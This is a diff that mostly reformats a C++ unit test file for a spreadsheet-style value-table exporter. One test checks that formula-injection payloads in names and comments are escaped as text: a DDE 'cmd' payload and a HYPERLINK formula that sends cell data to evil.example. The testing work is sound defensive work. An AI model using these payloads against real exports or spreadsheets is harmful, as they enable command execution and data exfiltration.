@@ -37,9 +37,7 @@ void Fill(TRecording& rec, TViewState& view, int samples, std::initializer_list<
     view.ViewTo = samples - 1;
 }
 
-void Comment(TRecording& rec, const char* text, int sample) {
-    rec.Comments.Add(QString::fromUtf8(text), sample);
-}
+void Comment(TRecording& rec, const char* text, int sample) { rec.Comments.Add(QString::fromUtf8(text), sample); }
 
 TValueTableSettings Plain(TValueKind kind = TValueKind::Maximum) {
     TValueTableSettings s;
@@ -127,8 +125,12 @@ TEST(ValueTable, NumberFormatByMagnitude) {
         const char* point;
         const char* comma;
     } cases[] = {
-        {0.05, "0.05000", "0,05000"}, {0.5, "0.5000", "0,5000"}, {5, "5.000", "5,000"},
-        {50, "50.00", "50,00"},       {500, "500.0", "500,0"},   {-2, "-2.00000", "-2,00000"},
+        {0.05, "0.05000", "0,05000"},
+        {0.5, "0.5000", "0,5000"},
+        {5, "5.000", "5,000"},
+        {50, "50.00", "50,00"},
+        {500, "500.0", "500,0"},
+        {-2, "-2.00000", "-2,00000"},
         {123456.78, "123456.8", "123456,8"},
     };
     for (const auto& c : cases) {
@@ -286,7 +288,8 @@ TEST(ValueTable, FormulasInNamesAndCommentsStayText) {
     const TValueTable t = BuildTable(rec, view, Plain(TValueKind::Current));
     ASSERT_EQ(t.Lines.size(), 2);
     EXPECT_EQ(t.Lines[0], QStringLiteral("\"Datum Uhrzeit\"\t\"'=cmd|' /C calc'!A0\""));
-    EXPECT_TRUE(t.Lines[1].endsWith(QStringLiteral("\t-2.00000\t\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"x\"\")\"")))
+    EXPECT_TRUE(
+        t.Lines[1].endsWith(QStringLiteral("\t-2.00000\t\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"x\"\")\"")))
         << t.Lines[1].toStdString();
     EXPECT_EQ(t.Events[0].RowText, QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"));
 }
@@ -315,8 +318,10 @@ TEST(ValueTable, EventsInTimeOrderNotCreationOrder) {
     ASSERT_EQ(sets.size(), 1u);
     EXPECT_EQ(sets[0].Values, (std::vector<double>{97, 97, 97, 97}));
     // Values that tell the rows apart: sample % 100 three seconds before 100, 400, 700, 900.
-    rec.Channels[0]->WriteSamples().Values()[97] = 1, rec.Channels[0]->WriteSamples().Values()[397] = 2, rec.Channels[0]->WriteSamples().Values()[697] = 3, rec.Channels[0]->WriteSamples().Values()[897] = 4;
-    EXPECT_EQ(TablePointSets(rec, BuildTable(rec, view, Plain(TValueKind::Current)))[0].Values, (std::vector<double>{1, 2, 3, 4}));
+    rec.Channels[0]->WriteSamples().Values()[97] = 1, rec.Channels[0]->WriteSamples().Values()[397] = 2,
+    rec.Channels[0]->WriteSamples().Values()[697] = 3, rec.Channels[0]->WriteSamples().Values()[897] = 4;
+    EXPECT_EQ(TablePointSets(rec, BuildTable(rec, view, Plain(TValueKind::Current)))[0].Values,
+              (std::vector<double>{1, 2, 3, 4}));
 
     // Audio comments likewise by their time.
     TRecording audio;
@@ -343,15 +348,20 @@ TEST(ValueTable, WrittenTableHasTheBuiltTablesLines) {
         TRecording rec;
         TViewState view;
         Fill(rec, view, 3 * rows + 10, {"X", "=Y"});
-        for (int j = 0; j < rows; ++j) Comment(rec, j % 3 ? "CMesspunkt \"K\xc3\xbc" "che\"" : "C=SUM(A1)", 3 * j + 5);
+        for (int j = 0; j < rows; ++j)
+            Comment(rec,
+                    j % 3 ? "CMesspunkt \"K\xc3\xbc"
+                            "che\""
+                          : "C=SUM(A1)",
+                    3 * j + 5);
         for (const int threads : {1, 4}) {
             SetThreadBudget(threads);
             TValueTableSettings s = Plain(TValueKind::Average);
             s.FieldSeparator = u';';
             const TValueTable built = BuildTable(rec, view, s);
             QByteArray written;
-            const TValueTable streamed =
-                WriteTable(rec, view, s, [&written](const char* data, std::size_t size) { written.append(data, qsizetype(size)); });
+            const TValueTable streamed = WriteTable(
+                rec, view, s, [&written](const char* data, std::size_t size) { written.append(data, qsizetype(size)); });
             EXPECT_EQ(QString::fromUtf8(written), built.Text()) << rows;
             EXPECT_EQ(streamed.Rows, rows);
             EXPECT_EQ(streamed.Caption, built.Caption);
